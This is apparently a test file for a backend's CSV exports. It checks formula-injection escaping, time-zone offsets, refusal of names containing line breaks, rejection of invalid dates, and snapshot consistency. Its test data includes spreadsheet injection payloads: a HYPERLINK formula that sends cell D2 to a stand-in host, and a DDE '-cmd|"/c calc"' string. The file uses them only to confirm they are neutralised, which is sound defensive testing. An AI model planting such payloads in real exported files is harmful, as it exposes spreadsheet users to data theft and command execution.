// The CSV files the server and the command line write: what a spreadsheet would run is written as
// text, and a file read back holds what was stored.
import assert from 'node:assert/strict';
import { execFile } from 'node:child_process';
import http from 'node:http';
import { describe, it } from 'node:test';
import { promisify } from 'node:util';
import { sql } from 'kysely';
import Papa from 'papaparse';
import { csvLines, csvTimes } from '../src/platform/csv.ts';
import { BACKEND, environmentOf, type Scheme, type TestServer } from './helper.ts';
import { serverWithCommittee, type ConsoleClient } from './consoleClient.ts';

/**
 * Rejects when the command exits with a code other than 0, so a failed command fails the test
 * without a check of its own.
 */
const run = promisify(execFile);

/** The records of a CSV text, as a spreadsheet reads them. */
function readBack(csv: string): Record<string, string>[] {
  // Trimming takes off the last line break, which would otherwise read as one more record. Values
  // are not converted, so the amount 7 comes back as the text "7".
  return Papa.parse<Record<string, string>>(csv.trim(), { header: true }).data;
}

/**
 * Sends the cells through `csvLines` as one page of one column and parses the result, so the tests
 * compare values and not the quoting around them.
 */
async function written(cells: unknown[]): Promise<string[]> {
  async function* onePage() {
    yield cells.map((cell) => ({ cell }));
  }
  // Joined before parsing, because a quoted cell can hold line breaks and a piece of the text need
  // not be whole records.
  let csv = '';
  for await (const text of csvLines(['cell'], onePage())) csv += text;
  return readBack(csv).map((row) => row.cell);
}

describe('a cell a spreadsheet would run as a formula', () => {
  // What is written for each cell, read back as a spreadsheet reads the file.
  const cells: [unknown, string][] = [
    ['=1+1', "'=1+1"],
    ['=HYPERLINK("http://x.example/"&D2,"see")\nx', `'=HYPERLINK("http://x.example/"&D2,"see")\nx`],
    ['=A1\r\nB', "'=A1\r\nB"],
    ['=A1\u2028B', "'=A1\u2028B"],
    ['=A1\u2029B', "'=A1\u2029B"],
    ['+1', "'+1"],
    ['-1', "'-1"],
    ['-', "'-"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"],
    ['\r=1', "'\r=1"],
    // Nothing a spreadsheet runs: left as it is.
    ['Tea Stall', 'Tea Stall'],
    ['a=b', 'a=b'],
    ['1-2', '1-2'],
    ['', ''],
    [-5, '-5'],
    [null, ''],
    [12, '12'],
  ];

  // The type counts as well as the first character: the text "-1" gains an apostrophe, the number
  // -5 does not. Comparing the whole list also checks the number of rows, so a line break that
  // escaped its quotes would show as an extra one.
  it('is written as text whatever follows its first character, and other cells as they are', async () => {
    assert.deepEqual(
      await written(cells.map(([cell]) => cell)),
      cells.map(([, expected]) => expected),
    );
  });
});

describe('the exports read back', () => {
  let server: TestServer;
  let scheme: Scheme;
  let client: ConsoleClient;
  let committee: string;
  serverWithCommittee({}, (started) => ({ server, scheme, client, committee } = started));

  // Names stored before names refused line breaks.
  const participantName = '=HYPERLINK("http://x.example/"&D2,"see")\nPat';
  // The three values pair different first characters with different breaks: "=" with a line feed,
  // "@" with a line separator, "-" with a carriage return and line feed.
  const merchantName = '@SUM(1)\u2028Tea';
  const detail = '-cmd|"/c calc"!A1\r\nhere';

  it('write every such cell as text, from the API and the command line alike', async () => {
    // Written straight to the table, since the routes for organisations answer such names with a
    // 400.
    await server.db
      .updateTable('org')
      .set({ name: participantName })
      .where('org_id', '=', scheme.participant.orgId)
      .execute();
    await server.db
      .updateTable('org')
      .set({ name: merchantName })
      .where('org_id', '=', scheme.merchant.orgId)
      .execute();
    const token = await server.signIn(scheme.participant.email);
    const paid = await server.request('POST', '/api/transaction/participantPayment', {
      token,
      body: { org_merchantid: scheme.merchant.code, amount: 7 },
    });
    assert.equal(paid.status, 200, paid.body.desc);

    // The command line below gets the same merchant filter, which is what lets the two outputs be
    // compared as whole texts.
    const api = await client.call('GET', `/exchanges.csv?merchant=${scheme.merchant.orgId}`, {
      cookie: committee,
    });
    assert.equal(api.status, 200);
    const [exchange] = readBack(api.body);
    assert.equal(exchange.participant_name, `'${participantName}`);
    assert.equal(exchange.merchant_name, `'${merchantName}`);
    // A number written by the export carries no apostrophe, unlike the names beside it.
    assert.equal(exchange.amount, '7');

    // One row with both kinds of cell: text starting with "+" or "-", which must be marked, and
    // negative points, which must stay a number.
    await server.db
      .insertInto('activity')
      .values({ at: new Date().toISOString(), actor: '+actor', action: 'noted', detail, points: -3 })
      .execute();
    const activity = await client.call('GET', '/activity.csv', { cookie: committee });
    // The row just inserted has to be the first record, so this also relies on the file starting
    // with the latest activity.
    const [newest] = readBack(activity.body);
    assert.deepEqual([newest.actor, newest.detail, newest.points], ["'+actor", `'${detail}`, '-3']);

    // Runs under the same Node as the test, from the backend directory so that the relative path
    // resolves. The server's settings are spread last and win over variables of the same name in
    // the test's own environment.
    const { stdout } = await run(
      process.execPath,
      ['--import', 'tsx', 'src/cli/admin.ts', 'exchanges', 'export', `--merchant=${scheme.merchant.orgId}`],
      { cwd: BACKEND, env: { ...process.env, ...environmentOf(server) } },
    );
    // Equal to the last character, so anything else the command printed to standard output would
    // fail here.
    assert.equal(stdout, api.body);
  });
});

describe('a time written in a zone', () => {
  const cases: [string, string, string][] = [
    ['Asia/Jakarta', '2026-12-26T03:56:00.250Z', '2026-12-26T10:56:00+07:00'],
    ['UTC', '2026-12-26T03:56:00Z', '2026-12-26T03:56:00+00:00'],
    ['America/St_Johns', '2026-12-26T03:56:00Z', '2026-12-26T00:26:00-03:30'],
    ['Asia/Kathmandu', '2026-12-26T03:56:00Z', '2026-12-26T09:41:00+05:45'],
    // The last second of summer time in Berlin, and the first of winter time an instant later.
    ['Europe/Berlin', '2026-10-25T00:59:59Z', '2026-10-25T02:59:59+02:00'],
    ['Europe/Berlin', '2026-10-25T01:00:00Z', '2026-10-25T02:00:00+01:00'],
    ['Australia/Lord_Howe', '2026-07-01T23:59:59Z', '2026-07-02T10:29:59+10:30'],
  ];
  // In St John's 03:56 less 3:30 is 00:26. In Berlin 02:59:59+02:00 is followed one second later
  // by 02:00:00+01:00: the clock goes back, and the offset alone tells the two hours apart.
  it('has its offset there, and names the same instant to the second', () => {
    for (const [zone, instant, written] of cases) {
      assert.equal(csvTimes(zone).write(instant), written, `${zone} ${instant}`);
      // Checks the expected text against the instant without `csvTimes`. The fraction is dropped,
      // not rounded: 03:56:00.250 has to equal 03:56:00.
      assert.equal(Date.parse(written), Math.floor(Date.parse(instant) / 1000) * 1000);
    }
  });
});

describe('the times of an export', () => {
  let server: TestServer;
  let scheme: Scheme;
  let client: ConsoleClient;
  let committee: string;
  serverWithCommittee({}, (started) => ({ server, scheme, client, committee } = started));

  const zone = 'Asia/Jakarta';
  const at = '2026-12-26T03:56:00.250Z';
  const inJakarta = '2026-12-26T10:56:00+07:00';

  it('are written with the offset of the zone asked for, which heads their columns', async () => {
    const token = await server.signIn(scheme.participant.email);
    const paid = await server.request('POST', '/api/transaction/participantPayment', {
      token,
      body: { org_merchantid: scheme.merchant.code, amount: 5 },
    });
    assert.equal(paid.status, 200, paid.body.desc);
    // Without a condition, this and the next update give every row the same time, so all rows of
    // both files can be held to one expected value.
    await server.db.updateTable('exchanges').set({ created_at: at }).execute();
    await server.db.updateTable('activity').set({ at }).execute();

    for (const [path, column] of [
      [`/exchanges.csv?merchant=${scheme.merchant.orgId}&zone=${zone}`, 'created_at'],
      [`/activity.csv?zone=${zone}`, 'at'],
    ]) {
      const answer = await client.call('GET', path, { cookie: committee });
      assert.equal(answer.status, 200, path);
      const rows = readBack(answer.body);
      // An empty file would pass the loop below without comparing anything.
      assert.ok(rows.length > 0, path);
      // The zone is part of the heading, as in "created_at (Asia/Jakarta)". A column headed
      // otherwise gives undefined and fails.
      for (const row of rows) assert.equal(row[`${column} (${zone})`], inJakarta, path);
    }
    // Without a zone, in UTC, said the same way.
    const [utc] = readBack((await client.call('GET', '/exchanges.csv', { cookie: committee })).body);
    assert.equal(utc['created_at (UTC)'], '2026-12-26T03:56:00+00:00');
    // An exchange that was not reversed has an empty cell. Since a missing column would give
    // undefined, this also shows that the column is there.
    assert.equal(utc['reversed_at (UTC)'], '');
  });

  it('refuse a zone that is none before any of the file is sent', async () => {
    for (const path of ['/exchanges.csv?zone=Mars/Base', '/activity.csv?zone=Mars/Base']) {
      const answer = await client.call('GET', path, { cookie: committee });
      // A status goes out ahead of the body, so a 400 is possible only if the zone is checked
      // before the first line of the file is sent.
      assert.equal(answer.status, 400, path);
      assert.deepEqual(answer.body, { desc: 'There is no time zone called "Mars/Base".' }, path);
    }
  });
});

describe('a name with a line break', () => {
  let server: TestServer;
  let scheme: Scheme;
  let client: ConsoleClient;
  let committee: string;
  serverWithCommittee({}, (started) => ({ server, scheme, client, committee } = started));

  for (const [what, character] of [
    ['a line feed', '\n'],
    ['a carriage return', '\r'],
    ['a line separator', '\u2028'],
    ['a paragraph separator', '\u2029'],
  ]) {
    it(`is refused with ${what}, for an organisation and a person, changing nothing`, async () => {
      // The break stands between other characters, so trimming the ends of the name would not
      // remove it.
      const name = `=HYPERLINK("http://x.example/")${character}Tea`;
      // Ids and names of all rows, here and for the people, so that both an added row and a
      // changed name would show in the comparison afterwards.
      const orgsBefore = await server.db.selectFrom('org').select(['org_id', 'name']).execute();
      const usersBefore = await server.db.selectFrom('users').select(['user_id', 'name']).execute();
      // Awaited one after another: a new organisation, a rename of an existing one and a new
      // person all have to give the same refusal.
      const refused = [
        await client.call('POST', '/orgs', {
          cookie: committee,
          body: { type: 'merchant', name, img_url: '' },
        }),
        await client.call('POST', `/orgs/${scheme.merchant.orgId}`, { cookie: committee, body: { name } }),
        await client.call('POST', '/people', {
          cookie: committee,
          body: { email: 'new.person@test.example', name, org_id: scheme.participant.orgId },
        }),
      ];
      for (const answer of refused) {
        assert.equal(answer.status, 400, answer.body.desc);
        assert.equal(
          answer.body.desc,
          'The member "name" holds a character that is not allowed: a control character, a line or paragraph separator, or half of a surrogate pair.',
        );
      }
      assert.deepEqual(await server.db.selectFrom('org').select(['org_id', 'name']).execute(), orgsBefore);
      assert.deepEqual(
        await server.db.selectFrom('users').select(['user_id', 'name']).execute(),
        usersBefore,
      );
    });
  }
});

describe('a date filter of an instant that does not exist', () => {
  let scheme: Scheme;
  let client: ConsoleClient;
  let committee: string;
  serverWithCommittee({}, (started) => ({ scheme, client, committee } = started));

  // Second 60 in UTC, with a fraction and in another offset (00:59:60+01:00 is 23:59:60 UTC the
  // day before), a day February lacks, and hour 24. JavaScript's own dates read that last one as
  // the next midnight, so a successful parse is not proof enough.
  const instants = [
    '2026-06-30T23:59:60Z',
    '2026-12-31T23:59:60.5Z',
    '2027-01-01T00:59:60+01:00',
    '2026-02-30T00:00:00Z',
    '2026-01-01T24:00:00Z',
  ];
  for (const instant of instants) {
    it(`${instant} is refused by the list, the sum and the file, before any of the file is sent`, async () => {
      // Encoded because a bare "+" in a query is read as a blank, and the offset +01:00 would then
      // be refused for the wrong reason.
      for (const [path, member] of [
        [`/exchanges?from=${encodeURIComponent(instant)}`, 'from'],
        [`/exchanges/summary?to=${encodeURIComponent(instant)}`, 'to'],
        [`/exchanges.csv?merchant=${scheme.merchant.orgId}&from=${encodeURIComponent(instant)}`, 'from'],
      ]) {
        const answer = await client.call('GET', path, { cookie: committee });
        assert.equal(answer.status, 400, path);
        assert.deepEqual(answer.body, { desc: `The query parameter "${member}" is not valid.` }, path);
      }
    });
  }

  // The counterpart of the refusals: the last millisecond before second 60, with a fraction and an
  // offset, is accepted.
  it('takes an instant that exists, in any offset', async () => {
    const answer = await client.call(
      'GET',
      `/exchanges.csv?from=${encodeURIComponent('2026-06-30T23:59:59.999+07:00')}`,
      {
        cookie: committee,
      },
    );
    assert.equal(answer.status, 200);
  });
});

describe('an export under changes', () => {
  let server: TestServer;
  let scheme: Scheme;
  let client: ConsoleClient;
  let committee: string;
  serverWithCommittee({}, (started) => ({ server, scheme, client, committee } = started));

  // Many more pages than the server reads ahead and the connection holds.
  const EXCHANGES = 200_000;

  /** The file, its reading paused after the first bytes while `meanwhile` runs. */
  function exportWith(path: string, meanwhile: () => Promise<void>): Promise<string> {
    // Settles with the whole text at the end of the response, or rejects on an error of the
    // request, of the response or of `meanwhile`.
    return new Promise((resolve, reject) => {
      const headers = { cookie: committee };
      const request = http.get(`${server.url}/api/admin${path}`, { headers }, (response) => {
        const chunks: Buffer[] = [];
        let started = false;
        response.on('data', (chunk: Buffer) => {
          // Kept before the flag is looked at, so the first bytes are part of the result too. The
          // flag makes `meanwhile` run once, not for each later chunk.
          chunks.push(chunk);
          if (started) return;
          started = true;
          // While nothing is read here the connection fills up and the server has to hold back the
          // rest, so `meanwhile` runs with the export still under way.
          response.pause();
          meanwhile().then(() => response.resume(), reject);
        });
        // Decoded after joining, because a character of several bytes can be split between two
        // chunks.
        response.on('end', () => resolve(Buffer.concat(chunks).toString('utf8')));
        response.on('error', reject);
      });
      request.on('error', reject);
    });
  }

  it('is one snapshot: a rename while it is read shows in none of its rows', async () => {
    // One recursive statement counts from 1 to EXCHANGES and inserts a row for each number,
    // instead of a request for each exchange.
    await sql`
      with recursive n(i) as (select 1 union all select i + 1 from n where i < ${EXCHANGES})
      insert into exchanges (participant_org_id, merchant_org_id, amount, created_at)
      select ${scheme.participant.orgId}, ${scheme.merchant.orgId}, 1, ${new Date().toISOString()} from n`.execute(
      server.db,
    );
    // Reading resumes after the rename has been answered, so the rename has to succeed while the
    // export is open. If it waited for the export to finish, neither would get on.
    const csv = await exportWith(`/exchanges.csv?participant=${scheme.participant.orgId}`, async () => {
      const renamed = await client.call('POST', `/orgs/${scheme.participant.orgId}`, {
        cookie: committee,
        body: { name: 'Pat Renamed' },
      });
      assert.equal(renamed.status, 200, renamed.body.desc);
    });
    const rows = readBack(csv);
    assert.equal(rows.length, EXCHANGES);
    // One name is left in the set, the one from before the rename. Rows read after the rename from
    // anything but the same snapshot would add "Pat Renamed".
    assert.deepEqual(new Set(rows.map((row) => row.participant_name)), new Set([scheme.participant.name]));
  });
});
